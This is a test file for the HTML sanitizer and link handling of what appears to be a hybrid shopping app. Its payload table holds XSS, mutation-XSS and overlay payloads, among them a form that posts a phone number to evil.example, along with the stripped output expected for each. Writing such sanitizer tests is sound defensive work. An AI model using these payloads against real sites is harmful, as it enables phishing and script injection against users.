import { afterEach, describe, expect, it, vi } from 'vitest';
import { cleanup, render, screen } from '@testing-library/react';
import { HopperPages } from '../../app/hopper_pages';
import { Tools } from '../../app/tools';
import { hybridContainer } from '../../platform/page_stack';
import { HtmlText, sanitizeRichText } from './html_text';

afterEach(() => hybridContainer.reset());

// Rich text an attacker can write (the rich-text page takes it from an argument a browser address
// carries), and what is left of it.
const PAYLOADS: Array<[string, string, string]> = [
  [
    'a form posting typed text outside',
    '<form action="https://evil.example/steal" method="post"><p>手机号</p><input name="phone"><button type="submit">提交</button></form>',
    '<p>手机号</p>提交',
  ],
  ['a lone password field', '<input type="password" autofocus>', ''],
  ['a button with its own target', '<button formaction="https://evil.example">领取</button>', '领取'],
  ['lists and text areas', '<select><option>A</option></select><textarea>说明</textarea>', 'A说明'],
  [
    'a fixed layer over the whole screen',
    '<div style="position:fixed;inset:0;z-index:9999;background:red">中奖了</div>',
    '<div style="background: red">中奖了</div>',
  ],
  ['an absolute element', '<span style="position:absolute;top:-100px;left:0">x</span>', '<span>x</span>'],
  [
    'a sticky header',
    '<h3 style="position:sticky;top:0;color:#f00">标题</h3>',
    '<h3 style="color: rgb(255, 0, 0)">标题</h3>',
  ],
  [
    'a negative margin',
    '<p style="margin:-200px 0 0;padding:4px">拉上去</p>',
    '<p style="padding: 4px">拉上去</p>',
  ],
  [
    'a negative margin worked out',
    '<p style="margin-left:calc(0px - 50vw);margin-right:8px">算出来</p>',
    '<p style="margin-right: 8px">算出来</p>',
  ],
  [
    'an offset of a relative element',
    '<p style="position:relative;top:-50px;font-weight:bold">往上挪</p>',
    '<p style="position: relative; font-weight: bold">往上挪</p>',
  ],
  ['a transform', '<div style="transform:translateY(-100vh) scale(20)">放大</div>', '<div>放大</div>'],
  ["the app's own classes", '<div class="hc-barrier adm-mask">借类名</div>', '<div>借类名</div>'],
  ['a style sheet', '<style>.adm-tab-bar{display:none}</style><p>x</p>', '<p>x</p>'],
  [
    'an outside link aimed at the top frame',
    '<a href="https://evil.example" target="_top">去看看</a>',
    '<a href="https://evil.example">去看看</a>',
  ],
  ['a "javascript:" link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
  ['a "data:" link', '<a href="data:text/html,<script>alert(1)</script>">点我</a>', '<a>点我</a>'],
  ['a script', '<script>alert(1)</script><p>ok</p>', '<p>ok</p>'],
  ['an event handler', '<img src="x" onerror="alert(1)">', '<img src="x">'],
  ['an SVG handler', '<svg onload="alert(1)"><circle r="4"/></svg>', '<svg><circle r="4"></circle></svg>'],
  [
    'a fixed SVG',
    '<svg style="position:fixed;top:0"><rect width="10" height="10"/></svg>',
    '<svg><rect width="10" height="10"></rect></svg>',
  ],
  ['the noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', '<p></p>'],
  [
    'the MathML mutation',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<math><mtext><table></table></mtext></math>',
  ],
  [
    'a refresh, a base address and a frame',
    '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><iframe src="https://evil.example"></iframe>',
    '',
  ],
];

describe('sanitizeRichText', () => {
  it.each(PAYLOADS)('%s', (_name, payload, left) => {
    const clean = sanitizeRichText(payload);
    expect(clean).toBe(left);
    // Parsed again (as the page does), nothing active or out of its box appears.
    const box = document.createElement('div');
    box.innerHTML = clean;
    expect(box.querySelector('script, style, form, input, button, iframe, meta, base, [class]')).toBeNull();
    for (const el of Array.from(box.querySelectorAll('*'))) {
      expect(el.getAttributeNames().filter((a) => a.startsWith('on'))).toEqual([]);
      expect((el as HTMLElement).style?.position ?? '').toMatch(/^(relative)?$/);
    }
  });

  it('keeps ordinary rules text as written', () => {
    const text =
      '<h4>活动规则</h4><p style="color: rgb(153, 153, 153)">1. 每人限领<b>一次</b></p><img src="https://res.example/a.png">';
    expect(sanitizeRichText(text)).toBe(text);
  });
});

describe('links in a rich text', () => {
  const tapLink = (html: string) => {
    render(<HtmlText html={html} testId="rich" />);
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    screen.getByText('链接').dispatchEvent(click);
    return click;
  };

  it("opens a web address in the web page, never in the app's own page", () => {
    const push = vi.spyOn(HopperPages, 'pushNamePage').mockResolvedValue(undefined);
    const click = tapLink('<a href="https://res.mall.example.com/resconf/?sid=3">链接</a>');
    expect(click.defaultPrevented).toBe(true);
    expect(push).toHaveBeenCalledWith('/web', {
      arguments: { url: 'https://res.mall.example.com/resconf/?sid=3' },
    });
  });

  it.each([['/details_page?id=12'], ['#/details_page?id=12']])(
    'opens the in-app link %s as a page',
    (href) => {
      const push = vi.spyOn(hybridContainer, 'push').mockResolvedValue(undefined);
      tapLink(`<a href="${href}">链接</a>`);
      expect(push).toHaveBeenCalledWith('/details_page', { arguments: { id: '12' } });
    },
  );

  it('calls a "tel:" number through the shell and opens nothing for a link it cannot follow', () => {
    const call = vi.spyOn(Tools, 'makePhoneCall').mockImplementation(() => {});
    const push = vi.spyOn(HopperPages, 'pushNamePage').mockResolvedValue(undefined);
    tapLink('<a href="tel:4008001234">链接</a>');
    expect(call).toHaveBeenCalledWith('tel:4008001234');
    cleanup();
    const click = tapLink('<a href="javascript:alert(1)">链接</a>');
    expect(click.defaultPrevented).toBe(true);
    expect(push).not.toHaveBeenCalled();
  });

  it('draws the text inside its own box', () => {
    render(<HtmlText html="<p>x</p>" testId="rich" style={{ padding: 8 }} />);
    const box = screen.getByTestId('rich');
    expect([box.style.contain, box.style.isolation, box.style.padding]).toEqual(['paint', 'isolate', '8px']);
  });
});
